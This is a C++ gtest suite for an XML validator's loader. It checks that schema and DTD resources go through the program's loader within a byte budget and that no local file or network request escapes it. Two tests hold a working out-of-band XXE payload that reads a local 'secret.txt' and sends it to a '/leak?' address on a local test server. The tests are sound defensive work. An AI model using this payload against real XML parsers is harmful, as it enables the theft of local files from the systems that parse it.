// What checking an exported file reads: every DTD, schema and entity comes
// through the program's loader under its rules and budget, and nothing the
// checked file's schema or DTD names on its own reaches the network or a
// local file it may not read.

#include "buildengine/XmlValidation.h"

#include "support/LocalHttpServer.h"
#include "support/TempDir.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <sys/inotify.h>
#include <unistd.h>

using namespace tarnwick;

namespace {

// Tells whether a file was opened since the watch began.
class OpenWatch {
public:
    explicit OpenWatch(const std::filesystem::path& file)
        : m_fd(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC))
    {
        m_watching = m_fd >= 0 && ::inotify_add_watch(m_fd, file.c_str(), IN_OPEN) >= 0;
    }
    ~OpenWatch()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    OpenWatch(const OpenWatch&) = delete;
    OpenWatch& operator=(const OpenWatch&) = delete;

    bool watching() const { return m_watching; }
    bool opened() const
    {
        alignas(inotify_event) char events[4096];
        return ::read(m_fd, events, sizeof events) > 0;
    }

private:
    int m_fd = -1;
    bool m_watching = false;
};

const std::string kXsi = "xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance'";
const std::string kXs = "xmlns:xs='http://www.w3.org/2001/XMLSchema'";

std::string noNamespaceDocument(const std::string& schema, const std::string& content = "<r>x</r>")
{
    // The root element carries the schema location.
    const auto close = content.find('>');
    return content.substr(0, close) + " " + kXsi + " xsi:noNamespaceSchemaLocation='" + schema + "'" +
           content.substr(close);
}

class XmlValidationLoaderTest : public testing::Test {
protected:
    std::string Write(const std::string& name, const std::string& text) { return dir.write(name, text).string(); }
    testsupport::TempDir dir;
};

} // namespace

TEST_F(XmlValidationLoaderTest, HostileSchemaSendsNothingOut)
{
    const std::string secret = Write("secret.txt", "TOPSECRET");
    for (const bool remote : {true, false}) {
        SCOPED_TRACE(remote ? "remote schema" : "local schema");
        testsupport::LocalHttpServer server({});
        const std::string url = server.url("");
        // The schema's DOCTYPE loads a parameter entity from the server that
        // puts the local file's content into the address of a further request.
        const std::string schema = "<?xml version='1.0'?>\n<!DOCTYPE xs:schema [\n"
                                   "<!ENTITY % secret SYSTEM 'file://" + secret + "'>\n"
                                   "<!ENTITY % evil SYSTEM '" + url + "/evil.dtd'>\n%evil;\n]>\n"
                                   "<xs:schema " + kXs + "><xs:element name='r' type='xs:string'/></xs:schema>";
        server.set("/schema.xsd", {"200 OK", schema});
        server.set("/evil.dtd", {"200 OK", "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + url +
                                              "/leak?%secret;'>\">%wrap;%send;"});
        Write("schema.xsd", schema);
        const OpenWatch secretWatch(secret);
        ASSERT_TRUE(secretWatch.watching());

        CXmlValidator validator;
        const std::string out = Write("out.xml", noNamespaceDocument(remote ? url + "/schema.xsd" : "schema.xsd"));
        EXPECT_TRUE(validator.ValidateFile(out)) << validator.GetParseError().reason;
        EXPECT_EQ(server.requests(), remote ? std::vector<std::string>{"/schema.xsd"} : std::vector<std::string>{});
        EXPECT_FALSE(secretWatch.opened());
    }
}

TEST_F(XmlValidationLoaderTest, IncludedSchemaReachesNothingThroughItsDoctype)
{
    const std::string secret = Write("secret.txt", "TOPSECRET");
    testsupport::LocalHttpServer server({});
    const std::string url = server.url("");
    server.set("/part.xsd", {"200 OK", "<!DOCTYPE xs:schema [\n<!ENTITY % secret SYSTEM 'file://" + secret +
                                            "'>\n<!ENTITY % evil SYSTEM '" + url + "/evil.dtd'>\n%evil;\n"
                                            "<!ENTITY name 'r'>]>\n<xs:schema " + kXs +
                                            "><xs:element name='&name;' type='xs:string'/></xs:schema>"});
    server.set("/evil.dtd", {"200 OK", "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + url +
                                          "/leak?%secret;'>\">%wrap;%send;"});
    Write("main.xsd", "<xs:schema " + kXs + "><xs:include schemaLocation='" + url + "/part.xsd'/></xs:schema>");
    const OpenWatch secretWatch(secret);
    ASSERT_TRUE(secretWatch.watching());
    CXmlValidator validator;
    // libxml2 gets the part without its DOCTYPE: the entity it declares is not there to substitute.
    EXPECT_FALSE(validator.ValidateFile(Write("out.xml", noNamespaceDocument("main.xsd"))));
    EXPECT_EQ(server.requests(), std::vector<std::string>{"/part.xsd"});
    EXPECT_FALSE(secretWatch.opened());
}

TEST_F(XmlValidationLoaderTest, RemoteSchemaOrDtdOpensNoLocalFile)
{
    const std::string types = Write("types.xsd", "<xs:schema " + kXs + "><xs:element name='r' type='xs:string'/>"
                                                 "</xs:schema>");
    const std::string part = Write("part.ent", "<!ELEMENT r (#PCDATA)>");
    testsupport::LocalHttpServer server({});
    server.set("/main.xsd", {"200 OK", "<xs:schema " + kXs + "><xs:include schemaLocation='file://" + types +
                                           "'/></xs:schema>"});
    server.set("/main.dtd", {"200 OK", "<!ENTITY % part SYSTEM 'file://" + part + "'>%part;"});
    struct Case {
        const char* what;
        std::string document;
        std::string watched;
    };
    const Case cases[] = {
        {"schema include", noNamespaceDocument(server.url("/main.xsd")), types},
        {"DTD entity", "<!DOCTYPE r SYSTEM '" + server.url("/main.dtd") + "'><r>x</r>", part},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const OpenWatch watch(c.watched);
        ASSERT_TRUE(watch.watching());
        CXmlValidator validator;
        EXPECT_FALSE(validator.ValidateFile(Write("out.xml", c.document)));
        EXPECT_EQ(validator.LastOutcome(), CXmlValidator::Outcome::Invalid);
        EXPECT_FALSE(validator.GetParseError().reason.empty());
        EXPECT_FALSE(watch.opened());
    }
}

TEST_F(XmlValidationLoaderTest, PartsOverHttpComeThroughTheLoaderOnce)
{
    testsupport::LocalHttpServer server({});
    const std::string shared = "<xs:schema " + kXs + " targetNamespace='urn:b' elementFormDefault='qualified'>"
                               "<xs:element name='b' type='xs:int'/></xs:schema>";
    server.set("/b.xsd", {"200 OK", shared});
    // Two documents import the same remote schema.
    Write("a.xsd", "<xs:schema " + kXs + " xmlns:b='urn:b'><xs:import namespace='urn:b' schemaLocation='" +
                       server.url("/b.xsd") + "'/><xs:include schemaLocation='c.xsd'/>"
                       "<xs:element name='r'><xs:complexType><xs:sequence><xs:element ref='b:b'/>"
                       "<xs:element ref='c'/></xs:sequence></xs:complexType></xs:element></xs:schema>");
    Write("c.xsd", "<xs:schema " + kXs + " xmlns:b='urn:b'><xs:import namespace='urn:b' schemaLocation='" +
                       server.url("/b.xsd") + "'/><xs:element name='c' type='xs:string'/></xs:schema>");
    server.set("/d.dtd", {"200 OK", "<!ELEMENT r (#PCDATA)><!ENTITY % e SYSTEM 'e.ent'>%e;"});
    server.set("/e.ent", {"200 OK", "<!ATTLIST r a CDATA #IMPLIED>"});

    CXmlValidator validator;
    EXPECT_TRUE(validator.ValidateFile(Write("s.xml", noNamespaceDocument("a.xsd", "<r><b xmlns='urn:b'>1</b><c/></r>"))))
        << validator.GetParseError().reason;
    EXPECT_FALSE(validator.ValidateFile(Write("s.xml", noNamespaceDocument("a.xsd", "<r><b xmlns='urn:b'>x</b><c/></r>"))));
    EXPECT_TRUE(validator.ValidateFile(Write("d.xml", "<!DOCTYPE r SYSTEM '" + server.url("/d.dtd") + "'><r a='1'>x</r>")))
        << validator.GetParseError().reason;
    // Once per check: each of the two schema checks reads the shared import
    // once, and libxml2 reads nothing itself.
    EXPECT_EQ(server.requests(), (std::vector<std::string>{"/b.xsd", "/b.xsd", "/d.dtd", "/e.ent"}));
}

TEST_F(XmlValidationLoaderTest, ABudgetSpentFailsTheCheckWithItsMessage)
{
    testsupport::LocalHttpServer server({});
    server.set("/big.xsd", {"200 OK", "<xs:schema " + kXs + " targetNamespace='urn:b'><!--" +
                                          std::string(20000, 'x') + "--></xs:schema>"});
    server.set("/big.ent", {"200 OK", "<!--" + std::string(20000, 'x') + "-->"});
    Write("a.xsd", "<xs:schema " + kXs + "><xs:import namespace='urn:b' schemaLocation='" + server.url("/big.xsd") +
                       "'/><xs:element name='r' type='xs:string'/></xs:schema>");
    Write("a.dtd", "<!ENTITY % big SYSTEM '" + server.url("/big.ent") + "'>%big;<!ELEMENT r (#PCDATA)>");
    LoadBudget small;
    small.maxTotalBytes = 10000;
    for (const std::string& document :
         {noNamespaceDocument("a.xsd"), std::string("<!DOCTYPE r SYSTEM 'a.dtd'><r>x</r>")}) {
        SCOPED_TRACE(document);
        CXmlValidator validator;
        validator.SetLoadBudget(small);
        EXPECT_FALSE(validator.ValidateFile(Write("out.xml", document)));
        EXPECT_NE(validator.GetParseError().reason.find("bytes in all"), std::string::npos)
            << validator.GetParseError().reason;
    }
}
